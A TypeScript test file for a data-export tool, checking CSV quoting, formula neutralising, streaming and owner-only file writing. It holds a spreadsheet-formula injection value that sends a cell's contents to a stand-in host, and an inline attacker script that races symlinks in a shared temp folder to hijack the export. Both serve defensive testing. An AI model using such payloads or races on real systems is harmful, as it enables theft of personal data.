import assert from 'node:assert/strict';
import { spawn, spawnSync } from 'node:child_process';
import { once } from 'node:events';
import fs from 'node:fs';
import path from 'node:path';
import { Writable } from 'node:stream';
import { describe, it } from 'node:test';
import { parse } from 'csv-parse/sync';
import type { NewFeedback, NewUser, Store, UserRecord } from '../../src/db/store.js';
import { openStore } from '../../src/db/open-store.js';
import { SERVER_DIR } from '../../src/paths.js';
import { csvRecord, type Cell } from '../../src/tools/csv.js';
import { TargetRefused, writePrivately } from '../../src/tools/private-file.js';
import { exportData, type ExportFormat, type ExportKind } from '../../src/tools/data-export.js';
import { tempDir, testDatabase, testStore } from '../helpers.js';

/** Collects what is written, as text. */
function sink(): Writable & { text(): string } {
  const chunks: Buffer[] = [];
  const out = new Writable({
    write(chunk: Buffer, _encoding, done) {
      chunks.push(Buffer.from(chunk));
      done();
    },
  });
  return Object.assign(out, { text: () => Buffer.concat(chunks).toString('utf8') });
}

async function exported(store: Store, kind: ExportKind, format: ExportFormat, since?: Date) {
  const out = sink();
  const count = await exportData(store, kind, { format, since, out });
  return { count, text: out.text() };
}

// Values a spreadsheet or a naive CSV writer gets wrong, and each as a CSV cell holds it.
const CASES: [stored: string, inCsv: string][] = [
  ['Verma, Asha', 'Verma, Asha'],
  ['Asha "Ash" Verma', 'Asha "Ash" Verma'],
  ['line one\nline two\r\nline three', 'line one\nline two\r\nline three'],
  ['one\rtwo', 'one\rtwo'],
  ['Śatāvarī — 漢字 😀', 'Śatāvarī — 漢字 😀'],
  ['=HYPERLINK("http://x.example/?"&A1,"click")', `'=HYPERLINK("http://x.example/?"&A1,"click")`],
  ['+91 98765 43210', "'+91 98765 43210"],
  ['-2+3', "'-2+3"],
  ['@SUM(A1:A2)', "'@SUM(A1:A2)"],
  ['\tindented', "'\tindented"],
  ['\rcarriage', "'\rcarriage"],
  ['plain', 'plain'],
];
const AWKWARD = CASES.map(([stored]) => stored);

function user(i: number, name: string): NewUser {
  return {
    name,
    email: `person${i}@example.com`,
    phoneNumber: '9876543210',
    userIs: 2,
    countryId: i % 2 === 0 ? 101 : null,
    stateId: null,
    cityId: null,
  };
}

function feedback(userId: number, text: string): NewFeedback {
  return {
    userId,
    ratings: 3,
    message: text,
    name: text,
    age: '34',
    mobile: text,
    email: 'asha@example.com',
    qualificaton: 'Post Graduate',
    country: text,
    state: 'null',
    district: '',
    city: text,
  };
}

async function filledStore(t: Parameters<typeof testStore>[0]): Promise<Store> {
  const store = await testStore(t);
  for (const [i, text] of AWKWARD.entries()) {
    const id = await store.addUser(user(i, text));
    assert.ok(id !== undefined);
    await store.addFeedback(feedback(id, text));
  }
  return store;
}

describe('data export', () => {
  it('writes a record field by field: quoted when it holds a quote, a comma or any line break', () => {
    const FIELDS: [value: Cell, raw: string][] = [
      ['plain', 'plain'],
      ['a,b', '"a,b"'],
      ['say "hi"', '"say ""hi"""'],
      ['one\ntwo', '"one\ntwo"'],
      ['one\rtwo', '"one\rtwo"'],
      ['one\r\ntwo', '"one\r\ntwo"'],
      ['\rcarriage', `"'\rcarriage"`],
      ['=1+1', "'=1+1"],
      [42, '42'],
      [null, ''],
    ];
    assert.equal(csvRecord(FIELDS.map(([value]) => value)), `${FIELDS.map(([, raw]) => raw).join(',')}\r\n`);
  });

  it('writes users and feedback as CSV that parses back to what was stored, formulas made inert', async (t) => {
    const store = await filledStore(t);

    const users = await exported(store, 'registrations', 'csv');
    assert.equal(users.count, AWKWARD.length);
    assert.ok(users.text.endsWith('\r\n'));
    // A reader that ends records at a bare carriage return would cut this one in two.
    assert.ok(users.text.includes(',"one\rtwo",'), 'a bare carriage return is quoted');
    const userRows = parse(users.text, { columns: true }) as Record<string, string>[];
    assert.deepEqual(
      userRows.map((row) => row.name),
      CASES.map(([, inCsv]) => inCsv),
    );
    assert.deepEqual(Object.keys(userRows[0]!), [
      'id',
      'name',
      'email',
      'phone_number',
      'user_is',
      'country_id',
      'state_id',
      'city_id',
      'created_at',
    ]);
    assert.deepEqual(
      userRows.slice(0, 2).map((row) => [row.id, row.user_is, row.country_id, row.state_id]),
      [
        ['1', '2', '101', ''],
        ['2', '2', '', ''],
      ],
    );
    assert.match(userRows[0]!.created_at!, /^\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d\.\d{3}Z$/);

    const notes = await exported(store, 'feedback', 'csv');
    const noteRows = parse(notes.text, { columns: true }) as Record<string, string>[];
    assert.equal(noteRows.length, AWKWARD.length);
    for (const [i, [, text]] of CASES.entries()) {
      const row = noteRows[i]!;
      assert.deepEqual(
        [row.user_id, row.message, row.name, row.mobile, row.country, row.city, row.ratings, row.age],
        [String(i + 1), text, text, text, text, text, '3', '34'],
      );
      assert.deepEqual([row.qualificaton, row.state, row.district], ['Post Graduate', 'null', '']);
    }
  });

  it('writes JSON with the values exactly as stored', async (t) => {
    const store = await filledStore(t);
    const { text } = await exported(store, 'feedback', 'json');
    const rows = JSON.parse(text) as Record<string, unknown>[];
    assert.deepEqual(
      rows.map((row) => row.message),
      AWKWARD,
    );
    assert.deepEqual(Object.keys(rows[0]!), [
      'id',
      'user_id',
      'ratings',
      'message',
      'name',
      'age',
      'mobile',
      'email',
      'qualificaton',
      'country',
      'state',
      'district',
      'city',
      'created_at',
    ]);
    const users = JSON.parse((await exported(store, 'registrations', 'json')).text) as UserRecord[];
    assert.deepEqual([users[0]!.country_id, users[1]!.country_id], [101, null]);
  });

  it('writes a header only, or an empty list, for a store with no rows', async (t) => {
    const store = await testStore(t);
    assert.deepEqual(await exported(store, 'registrations', 'csv'), {
      count: 0,
      text: 'id,name,email,phone_number,user_is,country_id,state_id,city_id,created_at\r\n',
    });
    const feedbackCsv = await exported(store, 'feedback', 'csv');
    assert.deepEqual(parse(feedbackCsv.text, { columns: true }), []);
    assert.deepEqual(JSON.parse((await exported(store, 'feedback', 'json')).text), []);
  });

  it('keeps only rows received on or after the day given, across pages of reads', async (t) => {
    const database = await testDatabase(t);
    const store = await openStore(database.settings);
    t.after(() => store.close());
    t.after(database.remove);
    const total = 1203;
    for (let i = 0; i < total; i++) {
      const id = await store.addUser(user(i, `user ${i}`));
      assert.ok(id !== undefined);
      await store.addFeedback(feedback(id, `comment ${i}`));
    }
    // Every third received at midnight UTC on the day of the cut, the others a moment before.
    for (const table of ['app_user', 'feedback']) {
      await database.execute(`UPDATE ${table} SET created_at = '2026-02-28T23:59:59.999Z';
        UPDATE ${table} SET created_at = '2026-03-01T00:00:00.000Z' WHERE id % 3 = 0`);
    }
    const since = new Date('2026-03-01T00:00:00.000Z');
    const everyThird = Array.from({ length: Math.floor(total / 3) }, (_, i) => 3 * (i + 1));
    for (const kind of ['registrations', 'feedback'] as const) {
      const all = parse((await exported(store, kind, 'csv')).text, { columns: true }) as Record<
        string,
        string
      >[];
      assert.deepEqual(
        all.map((row) => Number(row.id)),
        Array.from({ length: total }, (_, i) => i + 1),
        kind,
      );
      const recent = JSON.parse((await exported(store, kind, 'json', since)).text) as { id: number }[];
      assert.deepEqual(
        recent.map((row) => row.id),
        everyThird,
        kind,
      );
    }
  });

  it('stops with the output’s error, such as a full disk', async (t) => {
    const store = await filledStore(t);
    let writes = 0;
    const full = new Writable({
      write(_chunk, _encoding, done) {
        done(++writes > 3 ? Object.assign(new Error('no space left'), { code: 'ENOSPC' }) : null);
      },
    });
    await assert.rejects(exportData(store, 'feedback', { format: 'csv', out: full }), /no space left/);
  });

  it('streams: rows are read only as fast as the output takes them', async () => {
    let read = 0;
    let written = 0;
    let mostAhead = 0;
    const rows = 5000;
    const store = {
      async *exportUsers() {
        for (let id = 1; id <= rows; id++) {
          read++;
          mostAhead = Math.max(mostAhead, read - written);
          yield {
            id,
            name: `n${id}`,
            email: 'e',
            phone_number: 'p',
            user_is: 1,
            country_id: null,
            state_id: null,
            city_id: null,
            created_at: 'c',
          };
        }
      },
    } as unknown as Store;
    const slow = new Writable({
      highWaterMark: 1024,
      write(chunk: Buffer, _encoding, done) {
        written += chunk.toString().split('\r\n').length - 1;
        setImmediate(done);
      },
    });
    assert.equal(await exportData(store, 'registrations', { format: 'csv', out: slow }), rows);
    assert.ok(mostAhead < 200, `${mostAhead} rows were held in memory`);
  });
});

describe('npm run data:export', () => {
  const cli = (args: string[], env: Record<string, string>) =>
    spawnSync(process.execPath, ['--import', 'tsx', 'src/tools/data-export-cli.ts', ...args], {
      cwd: SERVER_DIR,
      env: { ...process.env, ...env },
      encoding: 'utf8',
    });

  it('writes the export to a file only its owner can read, or to standard output', async (t) => {
    const dir = tempDir(t);
    const database = await testDatabase(t);
    t.after(database.remove);
    const store = await openStore(database.settings);
    await store.addUser(user(1, 'Zoë, "Z" =1'));
    await store.close();

    const out = path.join(dir, 'users.csv');
    const written = cli(['registrations', '--out', out], database.env);
    assert.equal(written.status, 0, written.stderr);
    assert.equal(fs.statSync(out).mode & 0o777, 0o600);
    const rows = parse(fs.readFileSync(out, 'utf8'), { columns: true }) as Record<string, string>[];
    assert.deepEqual(
      rows.map((row) => row.name),
      ['Zoë, "Z" =1'],
    );

    const printed = cli(['feedback', '--format', 'json', '--since', '2026-01-01'], database.env);
    assert.equal(printed.status, 0, printed.stderr);
    assert.deepEqual(JSON.parse(printed.stdout), []);
  });

  it('refuses bad arguments and a missing database without creating anything', (t) => {
    const dir = tempDir(t);
    const databasePath = path.join(dir, 'none.sqlite');
    for (const args of [
      [],
      ['users'],
      ['feedback', '--format', 'xml'],
      ['feedback', '--since', '2026-02-30'],
      ['feedback', '--since', 'yesterday'],
      ['feedback', '--unknown'],
      ['feedback', 'extra'],
    ]) {
      const result = cli(args, { DATABASE_PATH: databasePath });
      assert.equal(result.status, 2, args.join(' '));
      assert.match(result.stderr, /usage: npm run data:export/);
    }
    const missing = cli(['feedback'], { DATABASE_PATH: databasePath });
    assert.equal(missing.status, 1);
    assert.match(missing.stderr, /no database at/);
    assert.deepEqual(fs.readdirSync(dir), []);
  });
});

const NOBODY = 65534;

describe('an export written to a file', () => {
  const text =
    (content: string, pause = 0) =>
    async (out: Writable) => {
      out.write(content);
      // A pause in the middle, as a store's next page takes, gives a racing process its chances.
      if (pause > 0) await new Promise((resolve) => setTimeout(resolve, pause));
      out.write(content);
      return content.length * 2;
    };

  for (const [what, plant] of [
    ['a link to another file', (target: string, other: string) => fs.symlinkSync(other, target)],
    ['a dangling link', (target: string, other: string) => fs.symlinkSync(`${other}.none`, target)],
    ['a folder', (target: string) => fs.mkdirSync(target)],
  ] as const) {
    it(`refuses a target that is ${what}, writing nothing anywhere`, async (t) => {
      const dir = tempDir(t);
      const target = path.join(dir, 'out.csv');
      const other = path.join(dir, 'theirs');
      fs.writeFileSync(other, '');
      plant(target, other);
      await assert.rejects(writePrivately(target, text('secret')), /not written/);
      assert.equal(fs.readFileSync(other, 'utf8'), '');
      assert.deepEqual(fs.readdirSync(dir).sort(), ['out.csv', 'theirs']);
    });
  }

  it('replaces a regular file, readable by its owner only', async (t) => {
    const dir = tempDir(t);
    const target = path.join(dir, 'out.csv');
    fs.writeFileSync(target, 'old', { mode: 0o644 });
    assert.equal(await writePrivately(target, text('new')), 6);
    assert.equal(fs.readFileSync(target, 'utf8'), 'newnew');
    assert.equal(fs.statSync(target).mode & 0o777, 0o600);
    assert.deepEqual(fs.readdirSync(dir), ['out.csv']);
  });

  it('leaves nothing behind when the writing fails', async (t) => {
    const dir = tempDir(t);
    const target = path.join(dir, 'out.csv');
    await assert.rejects(
      writePrivately(target, async () => {
        throw new Error('the store went away');
      }),
      /went away/,
    );
    assert.deepEqual(fs.readdirSync(dir), []);
  });

  it('never writes into a link that another user keeps planting where it writes', async (t) => {
    // As on a shared temp folder: anyone may create names in it, and only the owner removes them.
    const dir = tempDir(t);
    fs.chmodSync(dir, 0o1777);
    const target = path.join(dir, 'out.csv');
    const theirs = path.join(tempDir(t), 'theirs');
    fs.chmodSync(path.dirname(theirs), 0o755);
    fs.writeFileSync(theirs, '', { mode: 0o666 });
    // Run as root, the attacker is another user; run as anyone else, it is the same user, which
    // may enter the private folder, so it plants only at the names beside it.
    const asRoot = process.getuid?.() === 0;
    if (asRoot) fs.chownSync(theirs, NOBODY, NOBODY);
    // Plants links, as fast as it can and for a bounded time: at the old fixed partial name, at the
    // target whenever it is absent, and at any name inside a new folder beside it.
    const attacker = spawn(
      process.execPath,
      [
        '-e',
        `const fs = require('fs'), path = require('path');
         const [dir, target, theirs, inside] = process.argv.slice(1);
         const plant = (at) => { try { fs.symlinkSync(theirs, at); } catch {} };
         const end = Date.now() + 20000;
         let rounds = 0, planted = 0;
         while (Date.now() < end) {
           plant(target + '.partial');
           if (inside === 'yes') {
             for (const name of fs.readdirSync(dir)) {
               const at = path.join(dir, name);
               try { if (fs.lstatSync(at).isDirectory()) plant(path.join(at, 'partial')); } catch {}
             }
           }
           if (Date.now() - planted > 5) {
             planted = Date.now();
             plant(target);
           }
           if (++rounds === 1) process.stdout.write('ready\\n');
         }`,
        dir,
        target,
        theirs,
        asRoot ? 'yes' : 'no',
      ],
      { stdio: ['ignore', 'pipe', 'inherit'], ...(asRoot ? { uid: NOBODY, gid: NOBODY } : {}) },
    );
    t.after(() => attacker.kill());
    await once(attacker.stdout!, 'data');

    let written = 0;
    let refused = 0;
    for (let i = 0; i < 100; i++) {
      // Each export starts afresh, as after the owner clears away what a refusal found.
      fs.rmSync(target, { force: true });
      try {
        const content = `personal data ${i}\n`.repeat(100);
        await writePrivately(target, text(content, 3));
        assert.equal(fs.readFileSync(target, 'utf8'), content + content);
        assert.equal(fs.lstatSync(target).mode & 0o777, 0o600);
        written++;
      } catch (err) {
        assert.ok(err instanceof TargetRefused, String(err));
        refused++;
      }
    }
    attacker.kill();
    assert.equal(fs.readFileSync(theirs, 'utf8'), '', 'the planted link received the export');
    assert.ok(refused > 0, 'the attacker never got in the way');
    assert.ok(written > 0, 'no export got through');
  });
});
